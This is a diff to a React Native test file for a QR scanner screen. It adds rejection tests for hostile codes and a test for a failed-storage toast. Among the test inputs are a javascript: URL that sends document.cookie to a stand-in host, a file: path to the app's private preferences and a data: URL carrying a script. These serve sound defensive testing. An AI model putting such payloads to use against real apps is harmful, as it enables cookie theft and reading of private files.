@@ -11,6 +11,7 @@ import { MainProvider } from '../../providers/main_provider';
 import { locator } from '../../utiels/locator';
 import type { Page, StackParams } from '../../helper/page_registry';
 import { PageStack } from '../kit/page_stack';
+import { ToastHost } from '../kit/toast_host';
 import { ChooseWebsiteScreen } from './choose_website_screen';
 import { QrScannerScreen } from './qr_scanner_screen';
 
@@ -81,6 +82,7 @@ async function openScanner(firstPage: Page = QrScannerScreen) {
       <NavigationContainer ref={navigationRef}>
         <PageStack firstPage={firstPage} />
       </NavigationContainer>
+      <ToastHost />
     </SafeAreaProvider>,
   );
 }
@@ -99,6 +101,20 @@ async function scan(text: string) {
 }
 
 const storedText = () => AsyncStorage.getItem('websites');
+
+const hostile = (member: object) => JSON.stringify({ ...record, ...member });
+// Codes that look like links but would send the key, or run a page, where they must not.
+const hostileCodes: [string, string][] = [
+  ['a javascript: apiUrl', hostile({ apiUrl: 'javascript:fetch("//x.test?"+document.cookie)//' })],
+  ['a file: apiUrl', hostile({ apiUrl: 'file:///data/data/app/shared_prefs/' })],
+  ['a data: apiUrl', hostile({ apiUrl: 'data:text/html,<script>parent.postMessage(1)</script>' })],
+  ['an apiUrl with a user and password', hostile({ apiUrl: 'https://u:p@shop.test/wp-json/' })],
+  ['an apiUrl without a scheme', hostile({ apiUrl: 'wp-json/' })],
+  ['a scheme-relative apiUrl', hostile({ apiUrl: '//shop.test/wp-json/' })],
+  ['a userID of 0', hostile({ userID: 0 })],
+  ['a negative userID', hostile({ userID: -7 })],
+  ['an empty access key', hostile({ key: '' })],
+];
 
 beforeEach(async () => {
   mockCamera.props = undefined;
@@ -188,6 +204,7 @@ describe('QrScannerScreen', () => {
     ['a record with a numeric title', JSON.stringify({ ...record, title: 42 })],
     ['a JSON object that is no link', '{"ssid":"cafe"}'],
     ['a record without its access key', JSON.stringify({ ...record, key: null })],
+    ...hostileCodes,
   ])('%s stores nothing, shows nothing, and scanning goes on', async (_case, text) => {
     await openScanner();
     await screen.findByTestId('camera');
@@ -201,6 +218,27 @@ describe('QrScannerScreen', () => {
 
     await scan(valid);
     expect(await screen.findByText('Corner Shop')).toBeOnTheScreen();
+  });
+
+  it('tells "Something Wrong!!" once when storing fails, and goes on scanning', async () => {
+    await openScanner();
+    await screen.findByTestId('camera');
+    // As on the web when IndexedDB (and with it the sealing key) is unavailable.
+    const setWebsite = jest
+      .spyOn(CacheController.instance, 'setWebsite')
+      .mockRejectedValueOnce(new Error('indexedDB is not defined'));
+
+    await scan(valid);
+    await scan(valid);
+
+    expect(screen.getByTestId('toast')).toHaveTextContent('Something Wrong!!');
+    expect(setWebsite).toHaveBeenCalledTimes(1);
+    expect(await storedText()).toBeNull();
+    expect(getDeviceInfo).not.toHaveBeenCalled();
+    expect(screen.getByText('Scan a code')).toBeOnTheScreen();
+
+    await scan(JSON.stringify({ ...record, title: 'Other Shop' }));
+    expect(await screen.findByText('Other Shop')).toBeOnTheScreen();
   });
 
   it.each<[string, () => Promise<DeviceInfo | undefined>, boolean]>([
@@ -243,7 +281,7 @@ describe('QrScannerScreen', () => {
     // Local time with its offset, not UTC's Z.
     expect(line).toMatch(
       new RegExp(
-        `^\\d{4}-\\d\\d-\\d\\dT\\d\\d:\\d\\d:\\d\\d\\.\\d{3}[+-]\\d\\d:\\d\\d _onPermissionSet ${granted}$`,
+        `^\\d{4}-\\d\\d-\\d\\dT\\d\\d:\\d\\d:\\d\\d\\.\\d{3}[+-]\\d\\d:\\d\\d_onPermissionSet ${granted}$`,
       ),
     );
     if (snackBar) expect(screen.getByRole('alert')).toHaveTextContent(snackBar);
